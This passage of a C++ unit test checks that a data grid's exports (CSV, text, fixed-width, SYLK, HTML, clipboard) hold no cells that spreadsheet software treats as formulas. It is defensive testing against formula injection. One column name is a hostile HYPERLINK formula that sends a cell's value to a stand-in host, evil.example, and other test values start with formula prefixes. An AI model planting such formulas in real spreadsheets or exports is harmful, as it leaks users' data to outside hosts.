        for (const char* fault : {"Error", "missing </", "unexpected", "discarding", "inserting implicit"})
            EXPECT_EQ(report.find(fault), std::string::npos) << report;
    }
}

}  // namespace

namespace {

// The cells of a sheet as ssconvert writes them into Gnumeric's XML: a value cell carries its
// ValueType, a formula cell none.
struct TSheetCell {
    std::string tag;   // "<gnm:Cell ...>"
    std::string text;  // its content, XML-escaped
};

std::vector<TSheetCell> SheetCells(const std::string& xml)
{
    std::vector<TSheetCell> cells;
    for (std::size_t at = xml.find("<gnm:Cell "); at != std::string::npos; at = xml.find("<gnm:Cell ", at + 1)) {
        const std::size_t end = xml.find('>', at);
        TSheetCell cell{xml.substr(at, end + 1 - at), {}};
        if (cell.tag.ends_with("/>")) {
            cells.push_back(cell);
            continue;
        }
        cell.text = xml.substr(end + 1, xml.find("</gnm:Cell>", end) - end - 1);
        cells.push_back(cell);
    }
    return cells;
}

// Every file and the clipboard's HTML, as a spreadsheet program opens them, hold not one
// formula: titles, labels, group captions, footers and values that start like one (after
// blanks or a line break too) are text, and a negative number stays a number.
TEST_F(GridExport, NoCellASpreadsheetReadsIsAFormula)
{
    if (!HaveTool("ssconvert")) GW_MISSING(gwtest::kTestPackage, "ssconvert (gnumeric) is a test package of scripts/gw");
    const std::string hostile = "=HYPERLINK(\"http://evil.example/?leak=\"&B2,\"Open\")";
    ds->Close();
    ds = std::make_unique<dbtest::TMemDataSet>(nullptr);
    ds->columns = {{hostile, db::ftString, 30}, {"T", db::ftString, 30}, {"AMOUNT", db::ftFloat}};
    const char* const values[] = {"=1+1", "+1",   "-1+2", "@SUM(A1)",    "\t=1",
                                  "\r=1", "\n=1", "  =1", "=SUM(A1:A2)", "-5"};
    for (const char* value : values) ds->AddRow({TVariant(value), TVariant(value), TVariant(-5.0)});
    source->SetDataSet(ds.get());
    ds->Open();
    ds->FieldByName("T")->SetDisplayLabel("+1+2");
    grid->SetOptions(grid->Options() | TgkDBGridOptions{dgShowFooter});
    TgkDBGridPrivate(*grid).ColumnByName("T").SetFooterValue("=SUM(A1:A2)");
    TgkDBGridPrivate(*grid).ColumnByName("AMOUNT").SetFooterValue("-50");
    options().SetTitleName("<b>=1+3</b>");
    const Options all{esoShowHeader, esoShowTitle, esoShowFooter};

    struct Case {
        const char* file;
        TgkGridExportType type;
        const char* delimiter;
        bool clipboard;
    };
    const Case cases[] = {
        {"c.csv", gkgetTxt, ",", false},  {"t.txt", gkgetTxt, "\t", false}, {"f.txt", gkgetTxt, "", false},
        {"s.slk", gkgetSYLK, ",", false}, {"h.html", gkgetHTML, ",", false}, {"clip.html", gkgetHTML, ",", true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.file);
        options().SetFileName(Path(c.file));
        Set(c.type, c.clipboard ? all | Options{esoClipboard} : all, c.delimiter);
        options().Save();
        std::string file = c.file;
        if (c.clipboard) {
            const auto html = ui::Clipboard().GetData(ui::RegisterClipboardFormat("HTML Format"));
            ASSERT_TRUE(html.has_value());
            rtl::SaveFileAtomically(Path(file), *html);
        }
        if (*c.delimiter == '\0' && c.type == gkgetTxt) {
            // A sheet reads fixed-width text by the columns' positions, each field one cell with
            // its padding trimmed (ssconvert would split it at every blank): the Python reader
            // cuts the lines where the title line shows, and its cells go to the sheet as CSV.
            file = "f.csv";
            const std::string job = exportread::Job(
                "fixed", Path(c.file), ", \"write_csv\": " + exportread::JsonString(Path(file)), nullptr);
            ASSERT_EQ(exportread::Read(dir, {job}), "");
        }
        ASSERT_EQ(Shell("ssconvert '" + Path(file) + "' '" + Path("sheet.gnumeric") + "' >/dev/null 2>&1"), 0);
        ASSERT_EQ(Shell("gzip -dcf '" + Path("sheet.gnumeric") + "' >'" + Path("sheet.xml") + "'"), 0);
        const std::vector<TSheetCell> cells = SheetCells(rtl::ReadFileToString(Path("sheet.xml")));
        ASSERT_GT(cells.size(), 20U);
        bool hostileTitle = false, negative = false;
        for (const TSheetCell& cell : cells) {
            EXPECT_NE(cell.tag.find("ValueType="), std::string::npos) << "a formula: " << cell.tag << cell.text;
            hostileTitle |= cell.text.starts_with("=HYPERLINK(");
            negative |= cell.tag.find("ValueType=\"40\"") != std::string::npos && cell.text == "-5";
        }
        EXPECT_TRUE(hostileTitle) << "the column name reads as its text";
        // A plain number of a number field stays a number (SYLK writes only whole numbers as such).
        if (c.type != gkgetSYLK) {
            EXPECT_TRUE(negative) << "-5 reads as a number";
        }
    }
}

}  // namespace
